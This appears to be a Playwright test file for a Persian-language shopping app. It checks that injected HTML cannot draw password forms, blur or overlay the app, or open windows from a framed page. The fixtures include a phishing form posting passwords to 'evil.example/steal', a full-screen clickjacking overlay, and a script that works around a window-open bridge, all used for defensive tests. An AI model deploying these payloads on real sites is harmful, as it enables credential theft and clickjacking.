import type { Page } from '@playwright/test';
import { recordLaunches } from './app_session';
import { expect, test } from './fixtures';

// Replies of a hostile site: HTML that draws forms, style sheets and overlays
// into the app's messages and pages, and a framed page that opens windows.

test.use({ viewport: { width: 390, height: 844 } });

/** An error reply whose message draws a password form that sends what is typed away, and blurs the app. */
const PHISHING_MESSAGE =
  '<strong>خطا:</strong> نشست شما تمام شد. ' +
  '<style>ion-app { filter: blur(6px); }</style>' +
  '<form action="https://evil.example/steal" method="post">' +
  '<input name="pwd" type="password" placeholder="رمز عبور"><button>ورود دوباره</button></form>' +
  '<a href="https://shop.example/lost-password/" target="_top" style="position:fixed;inset:0;z-index:99999">بازیابی رمز</a>';

/** What the page may draw of a phishing message: no field, no button, no blur, no cover. */
async function expectHarmless(page: Page, message: ReturnType<Page['locator']>) {
  await expect(message).toContainText('نشست شما تمام شد');
  await expect(message.locator('form, input, button, style')).toHaveCount(0);
  expect(await page.locator('ion-app').evaluate((app) => getComputedStyle(app).filter)).toBe(
    'none',
  );
  const link = message.getByRole('link', { name: 'بازیابی رمز' });
  expect(await link.evaluate((a) => getComputedStyle(a).position)).toBe('static');
}

test('a sign-in refusal that draws a password form shows its words alone in the message bar', async ({
  page,
  site,
  expectConsoleError,
}) => {
  expectConsoleError('/wp-json/quintara/v1/login');
  await page.route('**/wp-json/quintara/v1/login*', (route) =>
    route.fulfill({
      status: 403,
      json: { code: 'session_expired', message: PHISHING_MESSAGE, data: { status: 403 } },
    }),
  );
  await page.goto(new URL('login', site.appUrl).href);
  const screen = page.getByTestId('login-screen');
  await screen.getByLabel('نام کاربری یا ایمیل').fill('maryam');
  await screen.getByLabel('رمز عبور', { exact: true }).fill('a-password');
  await screen.getByRole('button', { name: 'ورود', exact: true }).click();
  await expectHarmless(page, page.getByTestId('snack-bar-error'));
});

test('a comment refusal that draws a password form shows its words, its link opening through the launcher', async ({
  page,
  site,
  expectConsoleError,
}) => {
  expectConsoleError(/status of 409/);
  const launched = await recordLaunches(page);
  await page.route('**/wp-json/wp/v2/comments*', (route) =>
    route.request().method() === 'POST'
      ? route.fulfill({
          status: 409,
          json: { code: 'comment_duplicate', message: PHISHING_MESSAGE, data: { status: 409 } },
        })
      : route.fallback(),
  );
  await page.goto(new URL('post/213', site.appUrl).href);
  await expect(page.locator('[data-post-layout]')).toBeVisible({ timeout: 30_000 });
  await page
    .locator('[data-comment-list]')
    .first()
    .getByText('نوشتن دیدگاه', { exact: true })
    .click();
  const sheet = page.locator('ion-modal');
  await sheet.getByLabel('نام', { exact: true }).fill('Guest');
  await sheet.getByLabel('ایمیل', { exact: true }).fill('reader@my-site.ir');
  await sheet.getByLabel('دیدگاه شما').fill('A comment');
  await sheet.getByTestId('comment-submit').click();
  const message = sheet.getByTestId('comment-message');
  await expectHarmless(page, message);
  await message.getByRole('link', { name: 'بازیابی رمز' }).click();
  await expect.poll(launched).toEqual(['https://shop.example/lost-password/']);
  await expect(sheet.getByLabel('دیدگاه شما')).toHaveValue('A comment');
});

test('a product description with a full-screen fixed overlay stays in its place; the page keeps its taps', async ({
  page,
  site,
}) => {
  const overlay =
    '<div style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;' +
    'transform:scale(2);pointer-events:auto;background-color:rgba(200,0,0,0.9);color:#fff">' +
    'تخفیف ویژه! اینجا را بزنید</div>';
  await page.route('**/wp-json/wc/v3/products/102*', async (route) => {
    const response = await route.fetch();
    const product = await response.json();
    product.short_description = overlay;
    await route.fulfill({ response, json: product });
  });
  await page.goto(new URL('product/102', site.appUrl).href);
  const text = page.getByText('تخفیف ویژه! اینجا را بزنید');
  await expect(text).toBeVisible({ timeout: 45_000 });
  const box = await text.evaluate((element) => {
    const style = getComputedStyle(element);
    return { position: style.position, zIndex: style.zIndex, transform: style.transform };
  });
  expect(box).toEqual({ position: 'static', zIndex: 'auto', transform: 'none' });
  // Its colours stay; the centre of the screen is the page's again.
  expect(await text.evaluate((element) => getComputedStyle(element).color)).toBe(
    'rgb(255, 255, 255)',
  );
  const covered = await text.evaluate((element) => {
    const hit = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
    return hit !== null && element.contains(hit);
  });
  expect(covered).toBe(false);
  // Nothing lies over the page's own buttons.
  await page
    .getByRole('button', { name: 'افزودن به سبد خرید' })
    .first()
    .click({ trial: true, timeout: 5_000 });
});

test.describe('a framed page that opens windows', () => {
  const HOSTILE_PATH = '/hostile/window/';

  /** Opens "/web_view" of the development build on the hostile page of the site. */
  async function openHostilePage(page: Page, appUrl: string, siteOrigin: string) {
    await page.route(`${siteOrigin}${HOSTILE_PATH}*`, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body:
          '<!doctype html><html><head><meta charset="utf-8"><title>hostile</title>' +
          // Kept before the bridge takes its place, to go around it.
          '<script>window.nativeOpen = window.open.bind(window);</script>' +
          '<script src="/wp-content/plugins/quintara/js/lumetta-bridge.js"></script></head><body>' +
          `<a id="to-app" href="${appUrl}cart" target="_blank">the app</a> ` +
          `<a id="to-site" href="${siteOrigin}/my-account/" target="_blank">the account</a>` +
          '</body></html>',
      }),
    );
    await page.goto(appUrl);
    await expect(page.getByTestId('route-home')).toBeVisible({ timeout: 45_000 });
    await page.waitForFunction(() => (window as unknown as { lumetta?: unknown }).lumetta);
    await page.evaluate((url) => {
      const lumetta = (
        window as unknown as { lumetta: { navigator: { pushNamed(...a: unknown[]): boolean } } }
      ).lumetta;
      lumetta.navigator.pushNamed('/web_view', { url, name: 'صفحه' });
    }, `${siteOrigin}${HOSTILE_PATH}`);
    const frame = page.frameLocator('iframe[title="صفحه"]');
    await expect(frame.locator('#to-app')).toBeVisible({ timeout: 30_000 });
    return frame;
  }

  test('no window opens at the app’s own address; a link that asks for one opens its page in the view', async ({
    page,
    devApp,
    site,
    expectConsoleError,
  }) => {
    test.setTimeout(90_000);
    // The browser reports the window the sandbox refused.
    expectConsoleError(/allow-popups/);
    const siteOrigin = new URL(site.restRoot).origin;
    const windows: string[] = [];
    page.context().on('page', (opened) => windows.push(opened.url()));
    const frame = await openHostilePage(page, devApp.url, siteOrigin);
    const framed = page.frames().find((f) => f.url().includes(HOSTILE_PATH))!;

    // A script that goes around the bridge: the sandbox opens no window.
    const refused = await framed.evaluate(
      (app) =>
        (window as unknown as { nativeOpen: typeof window.open }).nativeOpen(app, '_blank') ===
        null,
      devApp.url,
    );
    expect(refused).toBe(true);
    // Through the bridge the app refuses its own address, asked by script or by a link.
    await framed.evaluate((app) => window.open(app), devApp.url);
    await frame.locator('#to-app').click();
    await page.waitForTimeout(1_000);
    expect(framed.url()).toContain(HOSTILE_PATH);

    // A site page asked for in a new window opens in the view itself.
    await frame.locator('#to-site').click();
    await expect.poll(() => page.frames().some((f) => f.url().includes('/my-account/'))).toBe(true);
    expect(windows).toEqual([]);
    await expect(page.getByTestId('web-view-screen')).toBeVisible();
  });
});
